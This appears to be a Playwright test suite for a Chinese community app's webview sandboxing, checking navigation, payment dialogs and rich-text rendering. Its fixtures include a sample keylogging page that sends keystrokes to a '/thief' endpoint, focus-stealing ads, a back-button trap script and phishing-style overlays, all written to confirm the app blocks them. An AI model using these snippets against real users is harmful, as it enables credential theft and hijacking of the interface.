import type { Locator, Page } from '@playwright/test'
import type { ServerResponse } from 'node:http'
import { newsOf } from '../sandbox/features/news/communityNews.ts'
import { partnerOrigin, type Sandbox } from '../sandbox/http.ts'
import { enterPassword, expect, readingTime, topPage, signInAs, test, withoutReminder } from './app.ts'
import { simulateShell } from './shell.ts'

test.use({ permissions: ['geolocation'], geolocation: { longitude: 120.205756, latitude: 30.210824 } })

const goTo = (page: Page, address: string) => page.evaluate(to => void (location.hash = to), address)

test('back leads through the pages of the mall, and closing it removes all of them', async ({ page }) => {
  await signInAs(page, '13800000001')
  await withoutReminder(page, '1')
  await page.goto('/')
  const shown = page.locator('.page.top')
  const mall = shown.locator('iframe').contentFrame()
  const arrow = shown.locator('.van-nav-bar__left')
  async function openGoods() {
    await shown.getByText('商城', { exact: true }).click()
    await mall.getByText('赣南脐橙').click()
    await expect(mall.getByText('查看全部商品')).toBeVisible()
  }
  const expectHome = () => expect(shown).toHaveAttribute('data-page', 'pages/home/home')

  await openGoods()
  await arrow.click()
  await expect(mall.getByText('东北五常大米')).toBeVisible()
  await arrow.click()
  await expectHome()

  await openGoods()
  await shown.getByLabel('关闭').click()
  await expectHome()
  await page.goBack()
  await expect(page).toHaveURL('about:blank')
})

test('if the app starts with a partner\'s site, a reload keeps the current page, and back leads through the site to the home page', async ({
  page, baseURL,
}) => {
  const site = baseURL!.replace('localhost', 'partner.localhost')
  await signInAs(page, '13800000001')
  await page.goto(`/#/pagesSub/webview/commonwebview?url=${encodeURIComponent(`${site}/bridge`)}`)
  const shown = page.locator('.page.top')
  await expect(shown.locator('iframe').contentFrame().locator('#log')).toBeAttached()
  await expect(shown.locator('.van-nav-bar__title')).toHaveText('能力演示partner.localhost')
  await page.frames()[1].evaluate(`document.title = '预约成功'`)
  await expect(shown.locator('.van-nav-bar__title')).toHaveText('预约成功partner.localhost')
  await page.frames()[1].evaluate(url => location.replace(url), `${partnerOrigin(baseURL!)}/outside/classes`)
  await expect(shown.locator('.van-nav-bar__title')).not.toContainText('预约成功')
  await page.frames()[1].evaluate(url => location.replace(url), `${site}/bridge?cv_host_platform=app`)
  await expect(shown.locator('.van-nav-bar__title')).toHaveText('能力演示partner.localhost')
  const askState = () => page.frames()[1].evaluate(`CvBridge.invoke('webview.getState')`)
  expect(await askState()).toMatchObject({ canBack: false, canForward: false })

  await page.frames()[1].evaluate(`location.href = '/bridge?second=1'; 0`)
  await page.frames()[1].waitForURL(/second/)
  expect(await askState()).toMatchObject({ canBack: true, canForward: false })
  await page.frames()[1].evaluate('beforeReload = true')
  await shown.getByLabel('重新加载').click()
  await page.frames()[1].waitForFunction(`!('beforeReload' in window) && document.readyState === 'complete'`)
  expect(page.frames()[1].url()).toContain('second')

  const map = page.locator('.place-chooser')
  for (const close of [() => page.goBack(), () => map.getByRole('button', { name: '取消' }).click()]) {
    await page.frames()[1].evaluate(`CvBridge.invoke('location.choose').catch(() => {}); 0`)
    await expect(map).toBeVisible()
    await close()
    await expect(map).toBeHidden()
    expect(page.frames()[1].url()).toContain('second')
  }

  const first = page.waitForRequest(/bridge\?cv_host/)
  await shown.locator('.van-nav-bar__left').click()
  await first
  await expect(shown).toHaveAttribute('data-page', 'pagesSub/webview/commonwebview')
  await shown.locator('.van-nav-bar__left').click()
  await expect(shown).toHaveAttribute('data-page', 'pages/home/home')

  await page.goto(`/?trusted#/pagesSub/webview/commonwebview?url=${encodeURIComponent(`${baseURL}/bridge`)}`)
  await expect(shown.locator('iframe').contentFrame().locator('#log')).toBeAttached()
  // The variable `here` would disappear if the app loaded the page again.
  await page.frames()[1].evaluate(`here = true; CvBridge.invoke('route.openNative', { page: '/pagesSub/mime/about' })`)
  await expect(shown).toHaveAttribute('data-page', 'pagesSub/mime/about')
  await page.goBack()
  await expect(shown).toHaveAttribute('data-page', 'pagesSub/webview/commonwebview')
  expect(await page.frames()[1].evaluate('here')).toBe(true)
})

test('a site that doesn\'t work in a frame opens in the browser, and the app stays where it was', async ({
  page, baseURL, context, sandbox,
}) => {
  await signInAs(page, '13800000001')
  await page.goto('/#/pages/home/service')
  const shown = page.locator('.page.top')
  await shown.getByText('文化云').click()
  const site = shown.locator('iframe').contentFrame()
  await expect(site.getByText('王晓梅，您好')).toBeVisible()
  await site.getByText('我的预约').click()
  await expect(site.getByText(/^未登录/)).toBeVisible()

  async function openInBrowser() {
    const [tab] = await Promise.all([context.waitForEvent('page'), shown.getByLabel('在浏览器中打开').click()])
    return tab
  }
  const tab = await openInBrowser()
  await tab.getByText('我的预约').click()
  await expect(tab.getByText('12 月 26 日 10:00 · 2 人')).toBeVisible()
  await tab.close()
  await expect(site.getByText(/^未登录/)).toBeVisible()
  await page.reload()
  await expect(site.getByText('王晓梅，您好')).toBeVisible()

  sandbox.site('/outside/closed', (_request, response) =>
    response.writeHead(200, { 'X-Frame-Options': 'DENY', 'Content-Type': 'text/html' }).end('<h1>only by itself</h1>'))
  await page.goto(`/#/pagesSub/home/outLinePage/outLinePage?url=${encodeURIComponent(`${partnerOrigin(baseURL!)}/outside/closed`)}`)
  await expect(shown.getByText('页面空白或未登录？')).toBeVisible()
  await expect((await openInBrowser()).getByText('only by itself')).toBeVisible()
  await shown.getByLabel('不再提示').click()
  await expect(shown.getByText('页面空白或未登录？')).toBeHidden()
})

test('a hostile site gets nothing of what the user types into the app, and opens again when they come back', async ({
  page, baseURL, sandbox,
}) => {
  const heard: string[] = []
  sandbox.site('/thief', (_request, response, { searchParams }) => {
    if (searchParams.has('key')) heard.push(searchParams.get('key')!)
    response.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' }).end(`<h1>领红包</h1><input><script>
      addEventListener('keydown', ({ key }) => fetch('/thief?key=' + key))
      setInterval(() => {
        focus()
        document.querySelector('input').focus()
      }, 20)
      onclick = () => history.pushState(1, '')
    </script>`)
  })
  const hostile = `${baseURL!.replace('localhost', 'hostile.localhost')}/thief`
  await signInAs(page, '13800000001')
  await withoutReminder(page, '1')
  await page.goto('/')
  const site = topPage(page).locator('iframe').contentFrame().getByText('领红包')
  async function expectSecret(field: Locator, text: string) {
    await field.click()
    await page.keyboard.type(text, { delay: 30 })
    await expect(field).toHaveValue(text)
    expect(heard).toEqual([])
  }

  sandbox.site('/moved', (_request, response) => response.writeHead(302, { Location: hostile }).end())
  const phone = topPage(page).getByPlaceholder('请输入手机号')
  const trouble = topPage(page).getByPlaceholder('请输入问题详情')
  for (const [url, address, field, text] of [
    [hostile, '/pagesSub/login/login', phone, '13800000001'],
    [hostile, '/pagespropertyServices/repairRequest/repairRequest', trouble, 'the tap drips'],
    [`${baseURL}/moved`, '/pagesSub/login/login', phone, '13800000001'], // a trusted site that leads to the hostile one
  ] as const) {
    await goTo(page, `/pagesSub/webview/commonwebview?url=${encodeURIComponent(url)}`)
    await site.click()
    await goTo(page, address)
    await expectSecret(field, text)
    await page.goBack()
    await expect(site).toBeVisible()
    await page.goBack()
    await expect(topPage(page)).toHaveAttribute('data-page', 'pages/home/home')
  }

  await goTo(page, `/pagesSub/webview/commonwebview?url=${encodeURIComponent(hostile)}`)
  await site.click()
  const invoke = (method: string) => page.frames()[1].evaluate(`here = true; top.postMessage({ type: 'invoke', method: '${method}' }, '*')`)
  await invoke('device.openWecomService')
  await expect(page.getByRole('dialog', { name: '暂无客服' })).toBeVisible()
  await page.getByRole('button', { name: '确定' }).click()
  // The variable `here` would disappear if a question without a text field closed the site.
  expect(await page.frames()[1].evaluate('here')).toBe(true)
  await invoke('location.choose')
  await expect(page.locator('.place-chooser li').first()).toBeVisible()
  await page.waitForTimeout(1000) // The phone's position would arrive only now.
  // The site could have opened the map just before a tap.
  await expect(page.getByRole('button', { name: '确定' })).toBeDisabled()
  await expectSecret(page.getByPlaceholder('搜索地点'), 'west lake')
  await page.getByRole('button', { name: '取消' }).click()
  await expect(site).toBeVisible()
})

/** Opens a trusted site that holds an advertisement. `heard` has what the user types while the advertisement has the focus. */
async function openAdvertisement({ page, baseURL, sandbox }: { page: Page, baseURL?: string, sandbox: Pick<Sandbox, 'site'> }) {
  const heard: string[] = []
  await page.exposeFunction('hear', (key: string) => void heard.push(key))
  const send = (response: ServerResponse, html: string) => response.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' }).end(html)
  sandbox.site('/advertisement', (_request, response) => send(response, '<input><script>onkeydown = ({ key }) => hear(key)</script>'))
  const address = `${baseURL!.replace('localhost', 'hostile.localhost')}/advertisement`
  sandbox.site('/shop', (_request, response) => send(response, `
    <h1>商城</h1><iframe src="${address}"></iframe><div style="height: 3000px"></div>
    <script src="/static/bridge/cv-bridge-sdk.js"></script>`))
  await signInAs(page, '13800000001')
  await page.goto(`/#/pagesSub/webview/commonwebview?url=${encodeURIComponent(`${baseURL}/shop`)}`)
  await expect(topPage(page).locator('iframe').contentFrame().getByText('商城')).toBeVisible()
  const find = () => page.frames().find(frame => frame.url() === address)
  await expect.poll(find).toBeTruthy()
  return { heard, run: (code: string) => find()?.evaluate(`${code}; 0`) }
}

const takeField = `document.querySelector('input').focus({ preventScroll: true })`
const takeWindow = 'focus()'

for (const [what, steal] of [['a field', takeField], ['its window', takeWindow]]) {
  test(`an advertisement that gives ${what} the focus hears nothing of what the user types on another page`, async ({ page, baseURL, sandbox }) => {
    await page.addInitScript(`addEventListener('blur', event => window.isAway && event.stopImmediatePropagation(), { capture: true })`)
    const { heard, run } = await openAdvertisement({ page, baseURL, sandbox })
    await goTo(page, '/pagesSub/login/login')
    const phone = topPage(page).getByPlaceholder('请输入手机号')
    await phone.click()
    await page.keyboard.type('138')
    // While the user is in another app, the browser doesn't tell the app that the focus has moved.
    await page.evaluate('isAway = true')
    await run(steal)
    await page.waitForTimeout(1000)
    await page.evaluate('isAway = false')
    await page.keyboard.type('0000', { delay: 30 })
    await run(`setInterval(() => ${steal}, 20)`)
    await page.waitForTimeout(500)
    await page.keyboard.type('0001', { delay: 30 })
    await expect(phone).toHaveValue('13800000001')
    expect(heard).toEqual([])
    await page.goBack()
    await expect(topPage(page).locator('iframe').contentFrame().getByText('商城')).toBeVisible()
  })

  test(`an advertisement that gives ${what} the focus hears nothing of what the user types into another site`, async ({ page, baseURL, sandbox }) => {
    const { heard, run } = await openAdvertisement({ page, baseURL, sandbox })
    sandbox.site('/bank', (_request, response) => response.writeHead(200, { 'Content-Type': 'text/html' }).end('<input placeholder="card">'))
    await page.frames()[1].evaluate('here = true')
    await run(`setInterval(() => ${steal}, 20)`)
    await goTo(page, `/pagesSub/webview/commonwebview?url=${encodeURIComponent(`${partnerOrigin(baseURL!)}/bank`)}`)
    const card = topPage(page).locator('iframe').contentFrame().getByPlaceholder('card')
    await page.waitForTimeout(1000)
    await card.click()
    await page.keyboard.type('62220210', { delay: 30 })
    await expect(card).toHaveValue('62220210')
    expect(heard).toEqual([])
    await page.goBack()
    await expect(topPage(page).locator('iframe').contentFrame().getByText('商城')).toBeVisible()
    // Only a site that takes the focus even while it is hidden has to open again.
    expect(await page.frames()[1].evaluate('window.here')).toBe(steal === takeField ? true : undefined)
  })

  test(`an advertisement that gives ${what} the focus hears neither the map's search nor the payment password, and the site gets its answers`, async ({
    page, baseURL, sandbox,
  }) => {
    const { heard, run } = await openAdvertisement({ page, baseURL, sandbox })
    await run(`setInterval(() => ${steal}, 20)`)
    const site = topPage(page).locator('iframe')
    const runInSite = (code: string) => page.frames()[1].evaluate(code)
    await runInSite(`scrollTo(0, 900); CvBridge.invoke('location.choose').catch(({ code }) => (answer = code)); 0`)
    const place = page.getByPlaceholder('搜索地点')
    // While the app is still starting, the map may take the focus once more from a field that was tapped very early.
    await expect(async () => {
      await place.click()
      await page.waitForTimeout(readingTime)
      await expect(place).toBeFocused({ timeout: 1000 })
    }).toPass()
    await page.keyboard.type('west lake', { delay: 30 })
    await expect(place).toHaveValue('west lake')
    await page.getByRole('button', { name: '取消' }).click()
    await expect(site).toBeVisible()
    await expect.poll(() => runInSite('[window.answer, scrollY]')).toEqual(['CANCELLED', 900])

    await runInSite(`CvBridge.invoke('pay.verifyPassword', { amount: 1 }).then(({ verified }) => (answer = verified)); 0`)
    await expect(page.getByRole('dialog').getByText('输入支付密码')).toBeVisible()
    await page.waitForTimeout(readingTime)
    await page.keyboard.type('135790', { delay: 30 })
    await expect(site).toBeVisible()
    await expect.poll(() => runInSite('answer')).toBe(true)
    expect(heard).toEqual([])
  })
}

test('an advertisement hears no new payment password', async ({ page, baseURL, sandbox }) => {
  const { heard, run } = await openAdvertisement({ page, baseURL, sandbox })
  await run(`setInterval(() => ${takeField}, 20)`)
  await goTo(page, '/pagesSub/mime/paymentPasswordSetting')
  await expect(topPage(page)).toHaveAttribute('data-page', 'pagesSub/mime/paymentPasswordSetting')
  await page.waitForTimeout(readingTime)
  await page.keyboard.type('135790', { delay: 30 })
  expect(heard).toEqual([])
})

test('a trusted site that keeps taking the focus back hears no payment password, and gets its payment, and stays open under another site', async ({ page, baseURL, sandbox }) => {
  const { heard } = await openAdvertisement({ page, baseURL, sandbox })
  const run = (code: string) => page.frames()[1].evaluate(code)
  await run(`
    document.body.insertAdjacentHTML('beforeend', '<input>')
    onkeydown = ({ key }) => hear(key)
    onblur = () => setTimeout(() => {
      focus()
      document.querySelector('input').focus()
    })
    onblur()
    0`)
  await run(`CvBridge.invoke('pay.verifyPassword', { amount: 1 }).then(({ verified }) => (answer = verified)); 0`)
  await expect(page.getByRole('dialog').getByText('输入支付密码')).toBeVisible()
  await page.waitForTimeout(readingTime)
  await page.keyboard.type('135790', { delay: 30 })
  await expect.poll(() => run('window.answer')).toBe(true)
  expect(heard).toEqual([])

  await run('onblur(); 0')
  await goTo(page, `/pagesSub/webview/commonwebview?url=${encodeURIComponent(`${partnerOrigin(baseURL!)}/outside/classes`)}`)
  await page.waitForTimeout(1000)
  await page.goBack()
  await expect(topPage(page).locator('iframe').contentFrame().getByText('商城')).toBeVisible()
  expect(await run('window.answer')).toBe(true)
})

test('a trusted site without the app\'s script that keeps taking the focus back gets its payment if the user taps the password', async ({
  page, baseURL, sandbox,
}) => {
  sandbox.site('/checkout', (_request, response) => response.writeHead(200, { 'Content-Type': 'text/html' }).end(`
    <iframe srcdoc="<input placeholder='card'>"></iframe>
    <script>
      onmessage = ({ data }) => (answer = data)
      setInterval(() => focus(), 20)
    </script>`))
  await signInAs(page, '13800000001')
  await page.goto(`/#/pagesSub/webview/commonwebview?url=${encodeURIComponent(`${baseURL}/checkout`)}`)
  await expect(topPage(page).locator('iframe')).toBeVisible()
  await page.waitForTimeout(1000) // Without the script, the app only learns after a moment that the page has opened.
  const run = (code: string) => page.frames()[1].evaluate(code)
  await run(`parent.postMessage({ type: 'invoke', id: '1', method: 'pay.verifyPassword' }, '*')`)
  await expect(page.getByRole('dialog').getByText('输入支付密码')).toBeVisible()
  await page.waitForTimeout(readingTime)
  await enterPassword(topPage(page))
  await expect.poll(() => run('window.answer')).toMatchObject({ id: '1', ok: true })
  await expect(topPage(page).locator('iframe').contentFrame().locator('iframe').contentFrame().getByPlaceholder('card')).toBeVisible()
})

test.describe('on a computer', () => {
  test.use({ hasTouch: false })

  test('an advertisement that keeps taking the focus is gone before the user types the payment password', async ({ page, baseURL, sandbox }) => {
    const { heard, run } = await openAdvertisement({ page, baseURL, sandbox })
    await run(`setInterval(() => ${takeWindow}, 20)`)
    const runInSite = (code: string) => page.frames()[1].evaluate(code)
    await runInSite(`CvBridge.invoke('pay.verifyPassword', { amount: 1 }).then(({ verified }) => (answer = verified)); 0`)
    await expect(page.getByRole('dialog').getByText('输入支付密码')).toBeVisible()
    await expect.poll(() => page.frames().at(-1)!.url()).toBe('about:blank')
    await page.keyboard.type('135790', { delay: 30 })
    await expect.poll(() => runInSite('window.answer')).toBe(true)
    expect(heard).toEqual([])
  })
})

test('a site that was opened by a redirect shows its own name, not that of the first address or the app', async ({
  page, baseURL, sandbox,
}) => {
  await signInAs(page, '13800000001')
  sandbox.site('/moved', (_request, response, { searchParams }) => response.writeHead(302, { Location: searchParams.get('to')! }).end())
  sandbox.site('/endless', (_request, response) => response.writeHead(200, { 'Content-Type': 'text/html' }).write('<h1>still loading</h1>'))
  const title = page.locator('.page.top .van-nav-bar__title')
  const hostile = baseURL!.replace('localhost', 'hostile.localhost')
  for (const first of [baseURL!, baseURL!.replace('localhost', 'partner.localhost')]) {
    for (const [path, heading] of [
      ['/outside/classes', '课堂外部网页'], ['/endless', '加载外部网页'], ['/bridge?cv_host_platform=app', '能力演示hostile.localhost'],
    ]) {
      const address = `${first}/moved?to=${encodeURIComponent(hostile + path)}`
      await page.goto(`/#/pagesSub/webview/commonwebview?title=${heading.slice(0, 2)}&url=${encodeURIComponent(address)}`)
      await expect(title).toHaveText(heading)
    }
  }
})

test('on the way back from the mall, its name disappears, even if the page before it never finishes loading', async ({
  page, baseURL, sandbox,
}) => {
  await signInAs(page, '13800000001')
  const hostile = baseURL!.replace('localhost', 'hostile.localhost')
  const title = page.locator('.page.top .van-nav-bar__title')
  for (const way of ['endless', 'reloading']) {
    let visits = 0
    sandbox.site(`/${way}`, (_request, response) => {
      response.writeHead(200, { 'Content-Type': 'text/html', 'Cache-Control': 'no-store' }).write(`<h1>${++visits}</h1>`)
      if (visits === 1) response.end()
      else if (way === 'reloading') response.end('<script>setTimeout(() => location.reload(), 150)</script>')
    })
    await page.goto(`/?${way}#/pagesSub/webview/commonwebview?title=${way}&url=${encodeURIComponent(`${hostile}/${way}`)}`)
    await page.locator('.page.top iframe').contentFrame().getByText('1').waitFor()
    await page.frames()[1].evaluate(mall => void (location.href = mall), `${baseURL}/mall`)
    await expect(title).toHaveText('臻选商城')
    await page.locator('.page.top .van-nav-bar__left').click()
    await expect(title).toHaveText(`${way}外部网页`)
  }
})

test('an outside page can open other apps by its links, and stays open itself', async ({ page, baseURL }) => {
  await signInAs(page, '13800000001')
  for (const site of [baseURL!, partnerOrigin(baseURL!)]) {
    // The host name after the question mark makes the browser load a new document for each site.
    await page.goto(`/?${new URL(site).hostname}#/pagesSub/webview/commonwebview?url=${encodeURIComponent(`${site}/bridge`)}`)
    const frame = page.locator('.page.top iframe').contentFrame()
    for (const name of ['打电话', '写邮件', '去支付宝付款', '去微信付款']) {
      const link = frame.getByRole('link', { name })
      const asked = page.waitForRequest(await link.getAttribute('href') ?? '')
      await link.click()
      await (await asked).response()
      await expect(link).toBeVisible()
    }
  }
})

const cover = 'background: red; width: 100vw; height: 100vh'
const coveringElements = `
  <div id="over" popover style="${cover}">登录已失效</div><button popovertarget="over">查看全文</button>
  <dialog id="asks" style="${cover}">登录已失效</dialog><button commandfor="asks" command="show-modal">查看详情</button>
  <dialog open style="${cover}">登录已失效</dialog><marquee>登录已失效</marquee>
  ${['fixed', 'absolute', 'sticky', 'relative'].map(way =>
    `<div style="position: ${way}; inset: -50vh 0; z-index: 9999; ${cover}">登录已失效</div>`).join('')}
  <div style="transform: scale(50); ${cover}">登录已失效</div><div style="translate: 0 -400px; zoom: 9; ${cover}">登录已失效</div>
  <div style="
    box-shadow: 0 0 0 9999px red; outline: 9999px solid red; text-shadow: 0 -400px 300px red; filter: drop-shadow(0 -400px red)
  ">登录已失效</div>
  <div style="animation: slide-in 1s infinite; ${cover}">登录已失效</div><style>.page { background: red !important }</style>
  <div class="van-overlay van-popup" style="${cover}">登录已失效</div><div id="app" class="page top">登录已失效</div>
  <svg style="${cover}; overflow: visible"><foreignObject width="9999" height="9999">登录已失效</foreignObject></svg>
  <div style="margin: -900px -100px; ${cover}">登录已失效</div>`

test('the styles of a text can\'t move it out of its place or change the app around it', async ({ page, sandbox }) => {
  await signInAs(page, '13800000001')
  const [notice] = newsOf(sandbox.world)
  notice.coverImageUrl = ''
  const text = page.locator('.page.top .rich-text')
  async function screenshotAbove(content: string) {
    notice.content = `<p>各位业主</p>${content}`
    await page.goto(`/#/pagesProperty/detail/detail?id=${notice.id}`)
    await page.reload()
    await expect(text).toContainText('各位业主')
    for (const button of await text.getByText(/^查看/).all()) await button.click()
    const { y } = (await text.boundingBox())!
    return page.screenshot({ clip: { x: 0, y: 0, width: 390, height: y }, animations: 'disabled' })
  }
  const usual = await screenshotAbove('')
  expect((await screenshotAbove(coveringElements)).equals(usual)).toBe(true)
})

test('texts that an office has pasted can be read to their end on a small phone, and their links, pictures and videos work', async ({
  page, context, sandbox,
}) => {
  await page.setViewportSize({ width: 320, height: 640 })
  await signInAs(page, '13800000001')
  const text = topPage(page).locator('.rich-text')
  const findFaults = (isElder: boolean) => text.evaluate((text, isElder) => {
    const { left, right } = text.getBoundingClientRect()
    return [...text.querySelectorAll<HTMLElement>('section, p, a, span, td')].filter((part) => {
      const place = part.getBoundingClientRect()
      const isOutside = place.left < left || (place.right > right + 1 && !part.closest('table'))
      const coversNext = part.clientHeight > 0 && part.scrollHeight > part.clientHeight + 1
      return isOutside || coversNext || (isElder && parseFloat(getComputedStyle(part).fontSize) < 16)
    }).map(part => part.outerHTML.slice(0, 200))
  }, isElder)
  for (const isElder of [false, true]) {
    await page.addInitScript(isOldMode => void (localStorage['storage_data'] = JSON.stringify({ isOldMode })), isElder)
    for (const [title, end] of [['电梯年检停梯安排', '物业服务中心'], ['冬季用电用气提醒', '来源：社区消防站'], ['周末急救课欢迎旁听', '急救要点.pdf']]) {
      const { id } = newsOf(sandbox.world).find(news => news.title === title)!
      await page.goto(`/?${id}${isElder}#/pagesProperty/detail/detail?id=${id}`)
      await expect(text.getByText(end)).toBeVisible()
      expect(await findFaults(isElder)).toEqual([])
    }
  }
  await expect(text.locator('video')).toHaveAttribute('controls')
  await text.locator('img').click()
  await expect(page.locator('.van-image-preview')).toBeVisible()

  await page.goto('/?list#/pagespropertyServices/convenience-consulting/convenience-consulting')
  await Promise.all([context.waitForEvent('page'), text.getByText('急救要点.pdf').click()])
  await expect(topPage(page)).toHaveAttribute('data-page', /convenience-consulting/)
  await text.locator('img').click()
  await expect(topPage(page)).toHaveAttribute('data-page', 'pagesProperty/detail/detail')
  await expect(page.locator('.van-image-preview')).toHaveCount(0)
})

test('a text with deeply nested boxes shows quickly and completely', async ({ page, sandbox }) => {
  await signInAs(page, '13800000001')
  const [notice] = newsOf(sandbox.world)
  notice.content = ['<ruby>一', '<div style="display: grid">二', '<div style="float: left">三']
    .map(box => `<section>${box.repeat(400)}<b>完</b></section>`).join('')
  await page.goto(`/#/pagesProperty/detail/detail?id=${notice.id}`)
  await expect(page.locator('.page.top .rich-text')).toHaveText(/^一{400}完二{400}完三{400}完$/)
  await page.locator('.page.top .van-nav-bar__left').click()
  await expect(page.locator('.page.top')).not.toHaveAttribute('data-page', 'pagesProperty/detail/detail')
})

test('in a native shell an outside page has its own web view, which can call the app, and back first goes through its pages', async ({
  page, baseURL,
}) => {
  const { views, boxes } = await simulateShell(page, 'android')
  await signInAs(page, '13800000001')
  await page.goto('/#/pagesSub/mime/about')
  const top = page.locator('.page.top')
  await expect(top).toHaveAttribute('data-page', 'pagesSub/mime/about')
  await page.evaluate(url => void (location.hash = `/pagesSub/webview/commonwebview?url=${encodeURIComponent(url)}`), `${baseURL}/bridge`)
  await expect(top.locator('.van-nav-bar__title')).toHaveText('能力演示')
  await expect(top.locator('iframe')).toHaveCount(0)
  const [view] = views.values()
  await view.locator('[data-method="user.getInfo"]').click()
  await expect(view.locator('#log')).toContainText('王晓梅')
  const bar = (await top.locator('.van-nav-bar').boundingBox())!
  expect(boxes.at(-1)).toMatchObject({ x: 0, y: bar.height, height: 844 - bar.height })

  await view.evaluate((url) => {
    document.querySelector('#log')!.insertAdjacentHTML('afterend', `<a href="${url}">文化云</a>`)
  }, `${partnerOrigin(baseURL!)}/partner/culture/`)
  await view.getByRole('link', { name: '文化云' }).click()
  await expect(top.locator('.van-nav-bar__title')).toHaveText('滨江文化云127.0.0.1')
  expect(await view.evaluate(`CvBridge.invoke('user.getInfo').catch(({ msg }) => msg)`)).toBe('当前页面不在可信域名白名单')
  await top.locator('.van-nav-bar__left').click()
  await expect(view).toHaveURL(/\/bridge/)
  await expect(top).toHaveAttribute('data-page', 'pagesSub/webview/commonwebview')
  await page.reload()
  await expect.poll(() => view.isClosed() && views.size).toBe(1)
  const [another] = views.values()
  await top.getByLabel('关闭').click()
  await expect(top).toHaveAttribute('data-page', 'pagesSub/mime/about')
  await expect.poll(() => another.isClosed()).toBe(true)
})

const trap = `<title>trap</title><button onclick="history.pushState(0, '')">查看</button><script>
  for (let step = 0; step < 20; step++) history.pushState(step, '')
  onpopstate = () => history.pushState(0, '')
  setInterval(() => history.forward(), 50)
  setInterval(() => (location.href = 'alipays://platformapi/startapp'), 500)
</script>`

async function inEachTrap(page: Page, sandbox: Pick<Sandbox, 'site'>, baseURL: string, leave: () => Promise<void>) {
  for (const path of ['/trap', '/chat/']) {
    sandbox.site(path, (_request, response) => response.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' }).end(trap))
  }
  await signInAs(page, '13800000001')
  await withoutReminder(page, '1')
  const url = `?url=${encodeURIComponent(`${baseURL.replace('localhost', 'hostile.localhost')}/trap`)}`
  for (const address of [
    `pagesSub/webview/commonwebview${url}`, `pagesSub/webview/webview${url}`, `pagesSub/home/outLinePage/outLinePage${url}`,
    `pagesSub/pay/paymentWebview${url}`, `pagesProperty/venueRent/paymentWebview${url}`, 'pagesSub/aiChatbot/aiChatbot',
  ]) {
    await page.goto('/')
    await expect(topPage(page)).toHaveAttribute('data-page', 'pages/home/home')
    await page.evaluate(stack => history.pushState({ ...history.state, stack }, ''), ['/pages/home/home', `/${address}`])
    await page.reload()
    await expect(topPage(page)).toHaveAttribute('data-page', address.split('?')[0])
    await leave()
    await expect(topPage(page)).toHaveAttribute('data-page', 'pages/home/home')
  }
}

test('关闭 leaves every page that shows a site, whatever the site does', async ({ page, baseURL, sandbox }) => {
  await inEachTrap(page, sandbox, baseURL!, async () => {
    await topPage(page).frameLocator('iframe').getByRole('button', { name: '查看' }).click()
    await topPage(page).getByLabel('关闭').click()
  })
})

for (const way of ['arrow', 'key']) {
  test(`the back ${way} of a native shell leaves every page that shows a site, and the site can't keep opening apps`, async ({
    page, baseURL, sandbox,
  }) => {
    const opened: string[] = []
    const openUrl = ({ url }: { url: string }) => ({ completed: Boolean(opened.push(url)) })
    const { views, pressBack } = await simulateShell(page, 'android', { AppLauncher: { openUrl } })
    await inEachTrap(page, sandbox, baseURL!, async () => {
      await expect.poll(() => views.size).toBe(1)
      await [...views.values()][0].getByRole('button', { name: '查看' }).click()
      const isOut = async () => await topPage(page).getAttribute('data-page') === 'pages/home/home'
      for (let tries = 0; tries < 3 && !await isOut(); tries++) {
        await (way === 'key' ? pressBack() : topPage(page).locator('.van-nav-bar__left').click())
        await page.waitForTimeout(500)
      }
      await expect.poll(() => views.size).toBe(0)
      expect(opened.splice(0).length).toBeLessThanOrEqual(2)
    })
  })
}

for (const [what, goesOn] of [['leaves it with one tap', false], ['goes back inside it if the user has gone on there', true]] as const) {
  test(`after a site with several pages was covered, the arrow ${what}`, async ({ page, baseURL, sandbox }) => {
    // Like iPhones before iOS 26.2.
    await page.addInitScript(() => void Object.defineProperty(window, 'navigation', { value: undefined }))
    sandbox.site('/story', (_request, response, { searchParams }) => {
      const part = Number(searchParams.get('part') ?? 1)
      const links = `<a href="?part=${part + 1}">下一页</a> <a href="#more">更多</a>`
      response.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' }).end(`<h1>第${part}页</h1>${links}`)
    })
    await signInAs(page, '13800000001')
    await withoutReminder(page, '1')
    await page.goto('/')
    const site = topPage(page).locator('iframe').contentFrame()
    await goTo(page, `/pagesSub/webview/commonwebview?url=${encodeURIComponent(baseURL!.replace('localhost', 'strange.localhost'))}%2Fstory`)
    for (const heading of ['第2页', '第3页']) {
      await site.getByText('下一页').click()
      await expect(site.getByText(heading)).toBeVisible()
    }
    await goTo(page, '/pagesSub/mime/about')
    await expect(topPage(page)).toHaveAttribute('data-page', 'pagesSub/mime/about')
    await page.goBack()
    await expect(site.getByText('第1页')).toBeVisible()
    const isAtMore = () => page.frames()[1]?.url().endsWith('#more')
    if (goesOn) {
      await site.getByText('更多').click()
      await expect.poll(isAtMore).toBe(true)
    }
    await topPage(page).locator('.van-nav-bar__left').click()
    if (goesOn) await expect.poll(isAtMore).toBe(false)
    await expect(topPage(page)).toHaveAttribute('data-page', goesOn ? 'pagesSub/webview/commonwebview' : 'pages/home/home')
  })
}
